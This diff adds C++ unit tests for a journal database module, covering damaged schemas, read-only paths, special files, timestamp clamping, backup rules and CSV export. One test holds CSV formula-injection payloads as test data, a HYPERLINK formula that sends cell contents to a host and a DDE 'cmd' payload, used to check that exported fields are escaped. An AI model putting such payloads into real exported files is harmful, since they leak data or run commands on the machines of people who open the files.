@@ -435,6 +435,12 @@ TEST(Journal, DamagedFilesAreReportedAndLeftAlone) {
          TRaw(p).Exec("PRAGMA user_version = " + std::to_string(TJournal::SchemaVersion + 1));
        },
        TKind::TooNew},
+      {"a negative schema version",
+       [&](const fs::path& p) {
+         dir.Write(p.filename().string(), bytes);
+         TRaw(p).Exec("PRAGMA user_version = -256");
+       },
+       TKind::Damaged},
       {"another program's database",
        [&](const fs::path& p) { TRaw(p).Exec("CREATE TABLE contacts(name TEXT); INSERT INTO contacts VALUES ('x')"); },
        TKind::NotJournal},
@@ -476,6 +482,12 @@ TEST(Journal, FolderOrFileThatCannotBeWritten) {
   { TJournal journal(readOnly / "journal.sqlite"); }
   fs::permissions(readOnly / "journal.sqlite", fs::perms::owner_read, fs::perm_options::replace);
   fs::permissions(readOnly, fs::perms::owner_read | fs::perms::owner_exec, fs::perm_options::replace);
+  const fs::path writable = dir.Path() / "rw";
+  fs::create_directories(writable);
+  { TJournal journal(writable / "journal.sqlite"); }
+  fs::permissions(writable / "journal.sqlite", fs::perms::owner_read | fs::perms::others_read,
+                  fs::perm_options::replace);
+  fs::permissions(writable, fs::perms::all, fs::perm_options::replace);
   // The owner of everything may write anywhere; the check runs as an ordinary user then.
   const pid_t child = fork();
   ASSERT_GE(child, 0);
@@ -485,13 +497,23 @@ TEST(Journal, FolderOrFileThatCannotBeWritten) {
       if (setgid(65534) != 0 || setuid(65534) != 0) _exit(3);
     }
     int failures = 0;
-    for (const fs::path& path : {readOnly / "new" / "journal.sqlite", readOnly / "journal.sqlite"}) {
+    // What must be named: the read-only folder, or the read-only file in a folder that is not.
+    const std::pair<fs::path, const char*> cases[] = {
+        {readOnly / "new" / "journal.sqlite", "журнала"},
+        {readOnly / "journal.sqlite", "Папка журнала доступна только для чтения"},
+        {writable / "journal.sqlite", "Файл журнала доступен только для чтения"},
+    };
+    for (const auto& [path, named] : cases) {
       try {
         TJournal journal(path);
         ++failures;
       } catch (const TJournalError& error) {
-        if (error.kind != TKind::Unwritable) ++failures;
+        if (error.kind != TKind::Unwritable || std::string(error.what()).find(named) == std::string::npos) ++failures;
       }
+    }
+    std::error_code ignored;
+    for (const char* side : {"-wal", "-shm"}) {
+      if (fs::exists(writable / (std::string("journal.sqlite") + side), ignored)) failures += 10;
     }
     _exit(failures);
   }
@@ -503,6 +525,59 @@ TEST(Journal, FolderOrFileThatCannotBeWritten) {
 
 // A full disk, as a file size limit: the write that does not fit is refused with a message
 // and takes nothing with it; the readings before it stay.
+// A pipe, a device or a folder in the journal's place is refused at once: opening a pipe would
+// wait for a writer for ever. None of them is offered to be replaced by a new journal beside it.
+TEST(Journal, SpecialFilesAreRefusedAtOnce) {
+  TempDir dir;
+  const fs::path fifo = dir.Path() / "journal.sqlite";
+  ASSERT_EQ(mkfifo(fifo.c_str(), 0600), 0);
+  fs::create_directories(dir.Path() / "folder.sqlite");
+  const std::pair<fs::path, const char*> cases[] = {
+      {fifo, "канал (FIFO)"},
+      {"/dev/zero", "устройство"},
+      {dir.Path() / "folder.sqlite", "папка"},
+  };
+  for (const auto& [path, named] : cases) {
+    try {
+      TJournal journal(path);
+      ADD_FAILURE() << "opened " << path;
+    } catch (const TJournalError& error) {
+      EXPECT_EQ(error.kind, TKind::Unwritable) << path;
+      EXPECT_FALSE(error.Damaged()) << path;
+      EXPECT_NE(std::string(error.what()).find(named), std::string::npos) << error.what();
+    }
+  }
+  EXPECT_TRUE(fs::is_fifo(fifo));
+  EXPECT_FALSE(fs::exists(dir.Path() / "journal.sqlite-wal"));
+}
+
+// A damaged row's time or offset far out of range reads as the nearest real date.
+TEST(Journal, OutOfRangeTimesAreBroughtIntoRange) {
+  TFiveReadings f;
+  sqlite3* db = nullptr;
+  ASSERT_EQ(sqlite3_open(f.journal.Path().c_str(), &db), SQLITE_OK);
+  ASSERT_EQ(sqlite3_exec(db,
+                         "UPDATE readings SET cast_utc = 9223372036854775807, utc_offset = -2147483648 WHERE id = 1;"
+                         "UPDATE readings SET cast_utc = -9223372036854775807, utc_offset = 2147483647 WHERE id = 2",
+                         nullptr, nullptr, nullptr),
+            SQLITE_OK);
+  sqlite3_close(db);
+  const auto late = f.journal.Load(1), early = f.journal.Load(2);
+  ASSERT_TRUE(late && early);
+  EXPECT_EQ(late->castUtcMs, LatestCastUtcMs);
+  EXPECT_EQ(late->utcOffsetMin, -UtcOffsetLimitMin);
+  EXPECT_EQ(early->castUtcMs, EarliestCastUtcMs);
+  EXPECT_EQ(early->utcOffsetMin, UtcOffsetLimitMin);
+  const std::vector<int64_t> both = {1, 2};
+  const std::vector<TReadingRow> rows = f.journal.Rows(both);
+  ASSERT_EQ(rows.size(), 2u);
+  EXPECT_EQ(rows[0].utcOffsetMin, -UtcOffsetLimitMin);
+  EXPECT_EQ(rows[1].castUtcMs, EarliestCastUtcMs);
+  const std::string csv = ReadingsCsv({*late, *early});
+  EXPECT_NE(csv.find("\r\n9999-12-29 "), std::string::npos) << csv;
+  EXPECT_NE(csv.find("\r\n1-01-02 "), std::string::npos) << csv;
+}
+
 TEST(Journal, AFullDiskRefusesTheChangeAndKeepsWhatWasThere) {
   TempDir dir;
   const fs::path path = dir.Path() / "journal.sqlite";
@@ -638,6 +713,42 @@ TEST(Journal, BackupIsAWholeFileThatOpensAsTheJournal) {
   EXPECT_EQ(f.journal.Count({}), 6);
 }
 
+// The backup is saved as every file the user keeps: a link is written through, a read-only
+// file, a folder and a missing folder are refused with a reason, and no neighbour is touched.
+TEST(Journal, BackupFollowsTheRulesOfEverySave) {
+  TFiveReadings f;
+  f.dir.Write("real.sqlite", "old");
+  fs::create_symlink(f.dir.Path() / "real.sqlite", f.dir.Path() / "link.sqlite");
+  f.journal.Backup(f.dir.Path() / "link.sqlite");
+  EXPECT_TRUE(fs::is_symlink(f.dir.Path() / "link.sqlite"));
+  EXPECT_EQ(TJournal(f.dir.Path() / "real.sqlite").Count({}), 5);
+
+  f.dir.Write("x.sqlite.tmp", "the user's own");
+  f.journal.Backup(f.dir.Path() / "x.sqlite");
+  EXPECT_EQ(ReadBytes(f.dir.File("x.sqlite.tmp")), "the user's own");
+
+  f.dir.Write("ro.sqlite", "keep me");
+  fs::permissions(f.dir.Path() / "ro.sqlite", fs::perms::owner_read | fs::perms::group_read, fs::perm_options::replace);
+  fs::create_directories(f.dir.Path() / "folder.sqlite");
+  const std::pair<fs::path, const char*> refused[] = {
+      {f.dir.Path() / "ro.sqlite", "только для чтения"},
+      {f.dir.Path() / "folder.sqlite", "папка"},
+      {f.dir.Path() / "no" / "such" / "x.sqlite", "нет папки"},
+  };
+  for (const auto& [target, reason] : refused) {
+    try {
+      f.journal.Backup(target);
+      ADD_FAILURE() << "written " << target;
+    } catch (const TJournalError& error) {
+      EXPECT_NE(std::string(error.what()).find(reason), std::string::npos) << error.what();
+      EXPECT_EQ(std::string(error.what()).find("Success"), std::string::npos) << error.what();
+    }
+  }
+  EXPECT_EQ(ReadBytes(f.dir.File("ro.sqlite")), "keep me");
+  EXPECT_EQ(fs::status(f.dir.Path() / "ro.sqlite").permissions(), fs::perms::owner_read | fs::perms::group_read);
+  EXPECT_FALSE(fs::exists(f.dir.Path() / "no"));
+}
+
 TEST(Journal, CsvHasAHeaderAndQuotesWhatNeedsIt) {
   TRuneValues values;
   values[0].name = Cp("Вуньо");
@@ -668,6 +779,37 @@ TEST(Journal, CsvHasAHeaderAndQuotesWhatNeedsIt) {
   const std::vector<int64_t> ids = {journal.Record(shorter), journal.Record(r)};
   journal.ExportCsv(ids, dir.Path() / "out.csv", values);
   EXPECT_EQ(ReadBytes(dir.File("out.csv")), ReadingsCsv({shorter, r}, values));
+}
+
+// A field that a spreadsheet would run as a formula reads as text: a leading apostrophe inside
+// quotes, whoever wrote it (the user, or the knowledge files). NUL and bytes that are not UTF-8
+// never reach the file.
+TEST(Journal, CsvFieldsNeverReadAsFormulas) {
+  TRuneValues values;
+  values[0].name = Cp("-Феху");
+  TJournalReading r;
+  r.castUtcMs = Jan1;
+  r.tpl = Template("@SUM(A1)", 1);
+  r.tpl.meanings[0] = "\t=1+1";
+  r.runes = {{0, true}};
+  r.question = "=HYPERLINK(\"http://example.org/?\"&D2)";
+  r.notes = "+cmd|' /C calc'!A0";
+  r.outcome = "\r=1+1";
+  const std::string csv = ReadingsCsv({r}, values);
+  const std::string line = csv.substr(csv.find("\r\n") + 2);
+  EXPECT_EQ(line,
+            "2026-01-01 00:00:00,\"'@SUM(A1)\",\"'=HYPERLINK(\"\"http://example.org/?\"\"&D2)\",\"'+cmd|' /C "
+            "calc'!A0\",\"'\r=1+1\",1,\"'\t=1+1\",\"'-Феху\",прямая\r\n");
+
+  r.tpl = Template("plain", 1);
+  r.question = std::string("a\0b", 3);
+  r.notes = "bad \xC3\x28 \xED\xA0\x80 \xF5";
+  r.outcome = "1-2 = 3, @home";  // dangerous only at the start
+  const std::string cleaned = ReadingsCsv({r}, values);
+  EXPECT_EQ(cleaned.find('\0'), std::string::npos);
+  EXPECT_TRUE(IsUtf8(cleaned));
+  EXPECT_NE(cleaned.find("a\xEF\xBF\xBD" "b"), std::string::npos);
+  EXPECT_NE(cleaned.find("\"1-2 = 3, @home\""), std::string::npos) << cleaned;
 }
 
 TEST(Journal, PathsForTheUser) {
